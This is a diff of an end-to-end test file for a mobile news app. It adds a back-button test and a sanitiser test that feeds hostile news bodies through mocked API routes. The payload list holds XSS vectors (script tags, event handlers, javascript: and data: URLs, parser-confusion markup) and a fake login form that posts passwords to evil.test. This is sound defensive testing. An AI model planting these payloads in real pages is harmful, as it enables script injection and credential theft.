@@ -1,13 +1,9 @@
-import { readFileSync } from 'node:fs'
-import { createRequire } from 'node:module'
-import { chromium, type Page } from 'playwright-core'
+import type { Page } from 'playwright-core'
 import { describe, expect, it } from 'vitest'
 import type { UploadFileOptions, Uploader } from '../../src/platform/upload'
-import { SANITIZE_OPTIONS } from '../../src/utils/html'
 import { createOssUtil } from '../../src/utils/ossUtil'
 import { createFakeApp } from '../fakes/app'
 import { baseUrl, openPhone, shot, signIn } from './harness'
-import { CHROMIUM } from './setup'
 
 const MOBILE = '13800000006'
 
@@ -113,82 +109,141 @@ describe('article', () => {
     await text(page, '分享给微信朋友圈').waitFor()
     await shot(page, 'article-share')
     await page.mouse.click(195, 120)
-    await page.waitForTimeout(300)
+    // The frame after the tap is where a closing panel would start to leave.
+    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))))
+    expect(await page.locator('.article-share.van-popup-slide-bottom-leave-active').count()).toBe(0)
     await text(page, '分享给微信好友').waitFor()
     await button(page, '取消分享').click()
     await text(page, '分享给微信好友').waitFor({ state: 'hidden' })
   })
+
+  it('the back button over the share panel or the delete question closes only that', async () => {
+    const page = await signedIn()
+    await cards(page).first().click()
+    const title = page.locator('.article-main__title').filter({ visible: true })
+    await title.waitFor()
+    const address = page.url()
+
+    await page.locator('.vlrn-titlebar__button').filter({ visible: true }).click()
+    await text(page, '分享给微信好友').waitFor()
+    await page.goBack()
+    await text(page, '分享给微信好友').waitFor({ state: 'hidden' })
+    await title.waitFor()
+    expect(page.url()).toBe(address)
+
+    const note = `e2e返回${Date.now()}`
+    await page.getByPlaceholder('发表评论').fill(note)
+    await page.getByRole('button', { name: '发送评论' }).click()
+    const mine = page.locator('.article-comment', { hasText: note })
+    await mine.waitFor()
+    await mine.getByRole('button', { name: '删除' }).click()
+    await text(page, '是否确定删除该条评论？').waitFor()
+    await page.goBack()
+    await text(page, '是否确定删除该条评论？').waitFor({ state: 'hidden' })
+    await title.waitFor()
+    expect(page.url()).toBe(address)
+    // It counted as the question's cancel: the comment stays.
+    expect(await mine.count()).toBe(1)
+
+    await page.goBack()
+    await cards(page).first().waitFor()
+  })
 })
 
-describe('news HTML in Chromium', () => {
+describe('news bodies through the app', () => {
+  // Ordinary markup first: the parser-confusion payloads at the end swallow whatever follows them.
   const PAYLOADS = [
+    '<p id="app" class="vlrn-shell">正文<strong>重要</strong></p>',
+    '<a href="https://news.test/original" target="_self">阅读原文</a>',
     '<script>window.__xss=1</script>',
     '<img src=x onerror="window.__xss=1">',
     '<svg onload="window.__xss=1"><circle r=1 /></svg>',
-    '<a href="javascript:window.__xss=1">x</a>',
-    '<a href="  JaVaScRiPt:window.__xss=1">x</a>',
-    '<a href="jav&#x09;ascript:window.__xss=1">x</a>',
-    '<a href="data:text/html,<script>window.__xss=1</script>">x</a>',
-    '<iframe src="javascript:window.__xss=1"></iframe>',
+    '<a href="javascript:window.__xss=1">js</a>',
+    '<a href="  JaVaScRiPt:window.__xss=1">js2</a>',
+    '<a href="jav&#x09;ascript:window.__xss=1">js3</a>',
+    '<a href="data:text/html,<script>window.__xss=1</script>">data</a>',
+    '<iframe src="https://frame.test/"></iframe><frameset><frame src="x"></frameset>',
     '<object data="javascript:window.__xss=1"></object><embed src="javascript:window.__xss=1">',
-    '<body onload="window.__xss=1">',
     '<div onclick="window.__xss=1" onmouseover="window.__xss=1">x</div>',
+    '<style>body{display:none}</style><link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0;url=https://evil.test/">',
+    // A full-screen fixed fake login form.
+    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="https://evil.test/steal"><p>请重新登录</p><input name="password" placeholder="请输入密码(假)"><select><option>1</option></select><textarea></textarea><button>登录(假)</button></form></div>',
     '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=1">',
-    '<form action="javascript:window.__xss=1"><button formaction="javascript:window.__xss=1">go</button></form>',
-    '<style>body{display:none}</style><p>x</p>',
     '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>">',
     '<details open ontoggle="window.__xss=1">',
-    '<input autofocus onfocus="window.__xss=1">',
   ]
+  const BODY = PAYLOADS.join('')
 
-  it('keeps nothing that runs and keeps ordinary markup', async () => {
-    const purify = readFileSync(createRequire(import.meta.url).resolve('dompurify/dist/purify.min.js'), 'utf8')
-    const browser = await chromium.launch({ executablePath: CHROMIUM, args: ['--no-sandbox'] })
-    try {
-      const page = await browser.newPage()
-      await page.setContent('<main id="box"></main>')
-      await page.addScriptTag({ content: purify })
-      const results = await page.evaluate(
-        async ({ payloads, options }) => {
-          const w = window as unknown as { DOMPurify: { sanitize(h: string, o: object): string }; __xss?: number }
-          const box = document.getElementById('box')!
-          // Clicks run whatever handler survived, but never leave the page.
-          document.addEventListener('click', (e) => e.preventDefault(), true)
-          document.addEventListener('submit', (e) => e.preventDefault(), true)
-          const out: Array<{ payload: string; html: string; bad: string[] }> = []
-          for (const payload of payloads) {
-            box.innerHTML = w.DOMPurify.sanitize(payload, options)
-            for (const el of Array.from(box.querySelectorAll('*'))) (el as HTMLElement).click?.()
-            await new Promise((r) => setTimeout(r, 30))
-            const bad: string[] = []
-            for (const el of Array.from(box.querySelectorAll('*'))) {
-              if (['SCRIPT', 'IFRAME', 'OBJECT', 'EMBED', 'STYLE'].includes(el.tagName)) bad.push(el.tagName)
-              for (const a of Array.from(el.attributes)) {
-                if (/^on/i.test(a.name)) bad.push(`${el.tagName}@${a.name}`)
-                if (/^(javascript|vbscript|data):/i.test([...a.value].filter((c) => c.charCodeAt(0) > 32).join(''))) bad.push(`${el.tagName}@${a.name}`)
-              }
-            }
-            out.push({ payload, html: box.innerHTML, bad })
-          }
-          return { out, ran: w.__xss ?? 0 }
+  /** What the sanitiser must never let through, checked on the rendered body. */
+  const inspect = (selector: string) => (page: Page) =>
+    page.locator(selector).filter({ visible: true }).first().evaluate((box) => {
+      const bad: string[] = []
+      for (const el of Array.from(box.querySelectorAll('*'))) {
+        if (/^(SCRIPT|STYLE|LINK|META|IFRAME|FRAME|FRAMESET|OBJECT|EMBED|FORM|INPUT|SELECT|OPTION|TEXTAREA|BUTTON|SVG|MATH|NOSCRIPT|DETAILS)$/i.test(el.tagName)) bad.push(el.tagName)
+        for (const a of Array.from(el.attributes)) {
+          if (/^(on|style$|href$|id$|class$|target$|action$)/i.test(a.name)) bad.push(`${el.tagName}@${a.name}`)
+          if (/^(javascript|vbscript|data):/i.test([...a.value].filter((c) => c.charCodeAt(0) > 32).join(''))) bad.push(`${el.tagName}@${a.name}=${a.value}`)
+        }
+      }
+      return { bad, html: box.innerHTML, ran: (window as unknown as { __xss?: number }).__xss ?? 0 }
+    })
+
+  async function withHostileNews(page: Page) {
+    await page.route('**/vlrn-facade-app/content/index', async (route) => {
+      const answer = await route.fetch()
+      const envelope = await answer.json()
+      envelope.result.content4IndexDtoList?.unshift({
+        contentId: 'hostile', contentType: 'NEWS', contentTitle: '恶意新闻', contentBody: BODY,
+        readNum: 0, thumbsUpNum: 0, commentNum: 0, topSign: 1, showReleaseTime: '刚刚', createTime: '2026-12-24 09:00:00',
+      })
+      await route.fulfill({ response: answer, json: envelope })
+    })
+    await page.route('**/vlrn-facade-app/content/queryContentDetail', async (route) => {
+      if (route.request().postDataJSON()?.contentId !== 'hostile') return route.continue()
+      await route.fulfill({
+        json: {
+          success: true,
+          result: {
+            contentType: 'NEWS', contentTitle: '恶意新闻', contentBody: BODY, images: [], annexList: [], submitAccountName: '某人',
+            directlyDepartmentName: '集团', showSubmitTime: '刚刚', readNum: 1, thumbsUpNum: 0, commentNum: 0, thumbsUpYesOrNo: false, commentDtoList: [],
+          },
         },
-        { payloads: PAYLOADS, options: SANITIZE_OPTIONS },
-      )
-      expect(results.ran).toBe(0)
-      expect(results.out.filter((r) => r.bad.length > 0)).toEqual([])
+      })
+    })
+  }
 
-      const kept = await page.evaluate(
-        (options) =>
-          (window as unknown as { DOMPurify: { sanitize(h: string, o: object): string } }).DOMPurify.sanitize(
-            '<p style="color:red">通知<strong>重要</strong></p><img src="https://b.test/a.png"><a href="https://x.test/">链接</a>',
-            options,
-          ),
-        SANITIZE_OPTIONS,
-      )
-      expect(kept).toBe('<p style="color:red">通知<strong>重要</strong></p><img src="https://b.test/a.png"><a href="https://x.test/">链接</a>')
-    } finally {
-      await browser.close()
-    }
+  it('keep nothing that runs, restyles, asks for input or frames; a tapped link opens in the system, never in the app', async () => {
+    const { page, context } = await openPhone()
+    await context.route('https://news.test/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>原文</p>' }))
+    await withHostileNews(page)
+    await signIn(page, MOBILE)
+    const card = page.locator('.feed-card', { hasText: '恶意新闻' }).filter({ visible: true })
+    await card.waitFor()
+    await shot(page, 'news-hostile-feed')
+    const feed = await inspect('.feed-card__news')(page)
+    expect(feed.bad).toEqual([])
+    expect(feed.html).toContain('<strong>重要</strong>')
+    expect(await page.getByPlaceholder('请输入密码(假)').count()).toBe(0)
+
+    // A link in the feed's preview is no link: the tap opens the article.
+    await card.getByText('阅读原文').click()
+    const body = page.locator('.article-body--html').filter({ visible: true })
+    await body.waitFor()
+    await shot(page, 'news-hostile-article')
+    const article = await inspect('.article-body--html')(page)
+    expect(article.bad).toEqual([])
+    expect(article.ran).toBe(0)
+
+    const address = page.url()
+    const opened = context.waitForEvent('page')
+    await body.getByText('阅读原文').click()
+    const popup = await opened
+    await popup.waitForURL(/^https:\/\/news\.test\/original/)
+    expect(page.url()).toBe(address)
+    for (const text of ['js', 'js2', 'js3', 'data']) await body.getByText(text, { exact: true }).click()
+    expect(page.url()).toBe(address)
+    expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss ?? 0)).toBe(0)
+    expect(context.pages()).toHaveLength(2)
   })
 })
 
